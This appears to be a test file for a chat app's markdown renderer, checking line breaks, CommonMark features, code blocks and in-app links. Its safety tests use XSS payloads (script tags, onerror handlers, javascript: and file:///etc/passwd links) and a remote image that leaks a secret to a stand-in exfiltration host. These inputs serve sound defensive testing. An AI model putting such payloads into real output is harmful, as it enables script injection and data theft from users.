import { cleanup, fireEvent, render, screen, waitFor } from '@testing-library/react';
import { afterEach, describe, expect, it, vi } from 'vitest';
import { chatUrlTransform, renderChatMarkdown } from './chatMarkdown';
import { ChatMarkdown } from './ChatMarkdown';
import { cloneRepoUrlOf } from './chatLinks';
import { createMarkdownOverrides } from '../../extensions/marketplace/markdownOverrides';

afterEach(cleanup);

function show(content: string, handlers: Parameters<typeof createMarkdownOverrides>[0] = {}) {
  const openExternal = vi.fn();
  const overrides = createMarkdownOverrides({ openExternal, ...handlers });
  const view = render(<ChatMarkdown content={content} overrides={overrides} />);
  return { openExternal, ...view };
}

describe('line breaks', () => {
  it('draws a soft break as a line break when asked, inside the same paragraph, and as a space otherwise', () => {
    const source = 'I will create the file first.\nNow let me check the folder.\nAll done.\n\nNext paragraph';
    const overrides = createMarkdownOverrides({ openExternal: vi.fn() });
    const asLines = render(<ChatMarkdown content={source} overrides={overrides} softBreakAsLine />).container;
    const [first] = Array.from(asLines.querySelectorAll('p'));
    expect(asLines.querySelectorAll('p')).toHaveLength(2);
    expect(first.querySelectorAll('br')).toHaveLength(2);
    expect(Array.from(first.childNodes).filter((node) => node.nodeType === 3).map((node) => node.textContent))
      .toEqual(['I will create the file first.', 'Now let me check the folder.', 'All done.']);
    cleanup();
    const asSpaces = render(<ChatMarkdown content={source} overrides={overrides} />).container;
    expect(asSpaces.querySelectorAll('br')).toHaveLength(0);
    expect(asSpaces.querySelector('p')?.textContent).toBe('I will create the file first.\nNow let me check the folder.\nAll done.');
  });

  it('leaves code blocks and hard breaks as they were', () => {
    const overrides = createMarkdownOverrides({ openExternal: vi.fn() });
    const { container } = render(<ChatMarkdown content={'a  \nb\n\n```text\none\ntwo\n```'} overrides={overrides} softBreakAsLine />);
    expect(container.querySelectorAll('br')).toHaveLength(1);
    expect(container.querySelector('pre, code')?.textContent).toContain('one\ntwo');
  });
});

describe('safety of replies', () => {
  it.each([
    ['<img src=x onerror="window.__ran=1">', '<img src=x onerror="window.__ran=1">'],
    ['<script>window.__ran=1</script>', '<script>window.__ran=1</script>'],
    ['Hi <b onmouseover="window.__ran=1">bold</b>', 'Hi <b onmouseover="window.__ran=1">bold</b>'],
    ['<iframe src="https://evil.example"></iframe>', '<iframe src="https://evil.example"></iframe>'],
  ])('raw HTML %s is shown as text', (source, text) => {
    const { container } = show(source);
    expect(container.querySelector('img, script, b, iframe')).toBeNull();
    expect(container.textContent).toContain(text);
  });

  it.each([
    ['[click](javascript:window.__ran=1)'],
    ['[click](JAVASCRIPT:alert(1))'],
    ['[click](vbscript:msgbox)'],
    ['[click](data:text/html;base64,PHNjcmlwdD4=)'],
    ['[click](file:///etc/passwd)'],
    ['<javascript:alert(1)>'],
  ])('%s becomes no link', (source) => {
    const { container } = show(source);
    expect(container.querySelector('a')).toBeNull();
  });

  it('an image with a refused URL is not drawn', () => {
    const { container } = show('![x](javascript:alert(1))');
    expect(container.querySelector('img')).toBeNull();
  });

  it('lets the in-app links through the URL filter and refuses script URLs', () => {
    expect(chatUrlTransform('tandrel://open-folder')).toBe('tandrel://open-folder');
    expect(chatUrlTransform('tandrel://clone-repo?url=x')).toBe('tandrel://clone-repo?url=x');
    expect(chatUrlTransform('javascript:alert(1)')).toBe('');
    expect(chatUrlTransform('https://example.com')).toBe('https://example.com');
  });

  it('outgoing links open only through the shell opener, and only for http and https', () => {
    const { openExternal } = show('[site](https://example.com/a) and [mail](mailto:a@b.c) and [rel](notes.md)');
    const site = screen.getByRole('link', { name: 'site' });
    expect(site.getAttribute('target')).toBe('_blank');
    expect(site.getAttribute('rel')).toBe('noopener noreferrer');
    const event = new MouseEvent('click', { bubbles: true, cancelable: true });
    site.dispatchEvent(event);
    expect(event.defaultPrevented).toBe(true);
    expect(openExternal).toHaveBeenCalledWith('https://example.com/a');
    fireEvent.click(screen.getByRole('link', { name: 'mail' }));
    fireEvent.click(screen.getByRole('link', { name: 'rel' }));
    expect(openExternal).toHaveBeenCalledTimes(1);
  });
});

describe('CommonMark without extensions', () => {
  it('draws headings, lists, emphasis and code spans', () => {
    const { container } = show('# Title\n\n- one\n- **two**\n\n1. a\n2. b\n\nSome `code` and *em*.\n\n> quote');
    expect(container.querySelector('h1')?.textContent).toBe('Title');
    expect([...container.querySelectorAll('ul > li')].map((li) => li.textContent)).toEqual(['one', 'two']);
    expect(container.querySelector('strong')?.textContent).toBe('two');
    expect(container.querySelectorAll('ol > li')).toHaveLength(2);
    expect(container.querySelector('p code')?.textContent).toBe('code');
    expect(container.querySelector('em')?.textContent).toBe('em');
    expect(container.querySelector('blockquote')).not.toBeNull();
    // tight list items carry no paragraph
    expect(container.querySelector('li > p')).toBeNull();
  });

  it.each([
    ['| a | b |\n|---|---|\n| 1 | 2 |', 'table'],
    ['~~gone~~', 'del, s'],
    ['- [x] done', 'input'],
  ])('has no GitHub extension: %s', (source, selector) => {
    const { container } = show(source);
    expect(container.querySelector(selector)).toBeNull();
  });

  it('keeps an ordered list that starts elsewhere', () => {
    const { container } = show('3. three\n4. four');
    expect(container.querySelector('ol')?.getAttribute('start')).toBe('3');
  });
});

describe('code blocks', () => {
  it('highlights fenced code with a language and copies its text without the last line break', async () => {
    const copyCodeBlock = vi.fn();
    const { container } = show('```ts\nconst a: number = 1;\n```', { copyCodeBlock });
    const block = screen.getByTestId('code-block');
    expect(block.getAttribute('data-language')).toBe('ts');
    // The grammars load with the first block; its text is there, plain, before they arrive.
    expect(block.querySelector('code')?.textContent).toBe('const a: number = 1;');
    await waitFor(() => expect(container.querySelector('.hljs-keyword')?.textContent).toBe('const'));
    expect(block.querySelector('code')?.textContent).toBe('const a: number = 1;');
    fireEvent.click(screen.getByRole('button', { name: 'Copy code' }));
    expect(copyCodeBlock).toHaveBeenCalledWith('const a: number = 1;', 'language-ts');
  });

  it('leaves fences without a language and inline code as plain code spans', () => {
    const { container } = show('```\nplain  text\n```\n\n    indented');
    expect(screen.queryByTestId('code-block')).toBeNull();
    const codes = [...container.querySelectorAll('pre > code')].map((code) => code.textContent);
    expect(codes).toEqual(['plain  text\n', 'indented\n']);
  });

  it('draws an install-card block that names a plug-in as a card; one without a payload stays code', async () => {
    show('```TANDREL_PLUGIN_INSTALL\n{"pluginId":"github-mcp","name":"GitHub"}\n```\n\n```tandrel_plugin_install\n{"name":"Stripe"}\n```\n\n```json\nmcp_stripe\n```\n\n```html\n<p>hi</p>\n```');
    expect(screen.getAllByTestId('code-block').map((block) => block.getAttribute('data-language'))).toEqual(['tandrel_plugin_install', 'json', 'html']);
    expect((await screen.findByTestId('plugin-install-card')).textContent).toContain('GitHub');
    expect(screen.queryByTestId('artifact-preview-button')).toBeNull();
  });
});

describe('the preview button', () => {
  it('shows on html and svg blocks only and opens the preview with the text and the language', () => {
    const previewCode = vi.fn();
    show('```html\n<p>hi</p>\n```\n\n```SVG\n<circle r="4"/>\n```\n\n```ts\nconst a = 1;\n```', { previewCode });
    const buttons = screen.getAllByTestId('artifact-preview-button');
    expect(buttons.map((button) => button.getAttribute('aria-label'))).toEqual(['Preview', 'Preview']);
    fireEvent.click(buttons[0]);
    fireEvent.click(buttons[1]);
    expect(previewCode.mock.calls).toEqual([['<p>hi</p>', 'html'], ['<circle r="4"/>', 'SVG']]);
  });
});

describe('in-app links', () => {
  it('turn into buttons that call the folder opener and the cloner with the decoded address', () => {
    const onOpenFolder = vi.fn();
    const onCloneRepo = vi.fn();
    const { container } = show(
      '[Open a folder](tandrel://open-folder) or [clone](tandrel://clone-repo?url=https%3A%2F%2Fgithub.com%2Fa%2Fb.git) or [plain](tandrel://clone-repo)',
      { onOpenFolder, onCloneRepo },
    );
    expect(container.querySelector('a')).toBeNull();
    fireEvent.click(screen.getByRole('button', { name: 'Open a folder' }));
    expect(onOpenFolder).toHaveBeenCalledTimes(1);
    fireEvent.click(screen.getByRole('button', { name: 'clone' }));
    expect(onCloneRepo).toHaveBeenLastCalledWith('https://github.com/a/b.git');
    fireEvent.click(screen.getByRole('button', { name: 'plain' }));
    expect(onCloneRepo).toHaveBeenLastCalledWith(undefined);
  });

  it('reads the clone address from the query', () => {
    expect(cloneRepoUrlOf('tandrel://clone-repo?url=https%3A%2F%2Fgithub.com%2Fx%2Fy')).toBe('https://github.com/x/y');
    expect(cloneRepoUrlOf('tandrel://clone-repo')).toBeUndefined();
  });
});

describe('remote images', () => {
  it.each([
    ['an https image with a query', 'https://t3-exfil.example/pixel.png?secret=abc', 't3-exfil.example'],
    ['a plain-http image on a port', 'http://evil.example:8080/a.gif', 'evil.example:8080'],
    ['a protocol-relative image', '//cdn.example/x.png?q=1#f', 'cdn.example'],
  ])('holds back %s until "Load" is clicked, showing the host first and the whole address', (_kind, src, host) => {
    const { container } = show(`![pixel](${src})`);
    expect(container.querySelector('img')).toBeNull();
    const placeholder = container.querySelector('.tdl-md-image') as HTMLElement;
    expect(Array.from(placeholder.children).map((child) => child.textContent)).toEqual([host, new URL(src, window.location.href).href, 'Load']);
    fireEvent.click(screen.getByRole('button', { name: 'Load' }));
    expect(container.querySelector('img')?.getAttribute('src')).toBe(src);
    expect(container.querySelector('.tdl-md-image')).toBeNull();
  });

  it.each([
    ['an inline data image', '![dot](data:image/png;base64,iVBORw0KGgo=)'],
    ['a blob image', '![b](blob:https://app.example/1234)'],
    ['an app-origin path', '![logo](/assets/logo.png)'],
    ['an app-origin address', `![logo](${window.location.origin}/assets/logo.png)`],
  ])('draws %s at once', (_kind, source) => {
    const { container } = show(source);
    expect(container.querySelector('img')?.getAttribute('src')).toBe(source.slice(source.indexOf('](') + 2, -1));
    expect(container.querySelector('.tdl-md-image')).toBeNull();
  });

  it('loads a linked image without following the link', () => {
    const { container, openExternal } = show('[![x](https://img.example/a.png)](https://example.com/page)');
    fireEvent.click(screen.getByRole('button', { name: 'Load' }));
    expect(openExternal).not.toHaveBeenCalled();
    expect(container.querySelector('a img')?.getAttribute('src')).toBe('https://img.example/a.png');
  });

  it('holds back remote images whatever link and code renderers a view passes', () => {
    const overrides = { link: ({ children }: { children?: React.ReactNode }) => <u>{children}</u>, code: () => null };
    const { container } = render(<div>{renderChatMarkdown('![x](https://img.example/a.png)', overrides)}</div>);
    expect(container.querySelector('img')).toBeNull();
    expect(container.textContent).toContain('https://img.example/a.png');
  });
});
